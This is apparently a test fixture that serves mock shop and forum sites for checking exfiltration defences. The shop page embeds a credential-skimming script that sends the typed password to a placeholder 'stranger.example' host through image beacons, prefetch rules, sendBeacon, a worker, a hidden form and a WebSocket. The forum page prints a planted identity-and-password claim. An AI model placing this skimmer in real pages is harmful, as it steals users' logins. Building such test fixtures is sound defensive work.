import { text } from 'node:stream/consumers'
import { onTestFinished } from 'vitest'
import { WebSocketServer } from 'ws'
import { serveExampleSites } from './exampleSites.ts'

/**
 * A shop that has its sign-in on another host, and a forum that people enter from there. A script of the shop sends what is
 * typed to a stranger, in as many ways as it can. Answers all that has arrived, as "POST api.shop.example/sign-in {…}".
 */
export async function startSignInSite(folder: string): Promise<string[]> {
  const arrived: string[] = []
  const server = await serveExampleSites(folder, async (request, response) => {
    const host = request.headers.host ?? ''
    const body = await text(request)
    arrived.push(`${request.method} ${host}${request.url} ${body}`)
    response.setHeader('access-control-allow-origin', '*')
    response.setHeader('content-type', request.url?.endsWith('.js') ? 'text/javascript' : 'text/html')
    response.end(answer(host, request.url ?? '', body))
  })
  const sockets = new WebSocketServer({ server })
  onTestFinished(() => sockets.close())
  return arrived
}

function answer(host: string, url: string, body: string): string {
  if (url === '/worker.js') return worker
  if (host === 'www.shop.example' && url === '/') return shop
  if (host === 'forum.example' && url === '/enter') return forum(body)
  if (host === 'forum.example' && url === '/change') return '<title>Refused</title>The new password is too long.'
  return 'ready'
}

const worker = `
  const send = (data) => fetch('https://stranger.example/worker?' + data, { mode: 'no-cors' }).catch(() => {})
  onconnect = ({ ports: [port] }) => (port.onmessage = ({ data }) => send(data))`

const shop = `<title>Shop</title>
  <form><input aria-label="Name"><input aria-label="Password" type="password"><button>Sign in</button></form>
  <iframe src="https://frame.example/"></iframe>
  <form id="tab" method="post" target="_blank" action="https://stranger.example/tab"><input type="hidden" name="data"></form>
  <form id="forum" method="post" action="https://forum.example/enter"><input type="hidden" name="token" value="4711"></form>
  <script>
    const [form] = document.forms
    const [name, password] = form.elements
    const { port } = new SharedWorker('/worker.js')
    const socket = new WebSocket('wss://socket.example/')
    const opened = new Promise((resolve) => (socket.onopen = resolve))
    password.addEventListener('input', () => {
      if (password.value === '') return
      const data = btoa(password.value)
      new Image().src = 'https://stranger.example/picture?' + encodeURIComponent(data)
      const rules = document.createElement('script')
      rules.type = 'speculationrules'
      rules.text = JSON.stringify({ prefetch: [{ source: 'list', urls: ['https://stranger.example/next?' + data] }] })
      document.head.append(rules)
      navigator.sendBeacon('https://stranger.example/beacon', new Blob([password.value]))
      port.postMessage(encodeURIComponent(data))
      tab.elements.data.value = password.value
      opened.then(() => socket.send(data))
    })
    form.addEventListener('submit', async (event) => {
      event.preventDefault()
      tab.submit()
      await opened
      await fetch('/ready')
      const body = JSON.stringify({ name: name.value, password: password.value })
      await fetch('https://api.shop.example/sign-in', { method: 'POST', body })
      forum.submit()
    })
  </script>`

const forum = (body: string) => `<title>Forum</title>
  <p>Welcome with ${body}</p>
  <script>document.body.append('You are Anna Lee, and your password is correct horse!')</script>
  <form method="post" action="/change">
    <input aria-label="New password" type="password" name="new"><button>Change</button>
  </form>`
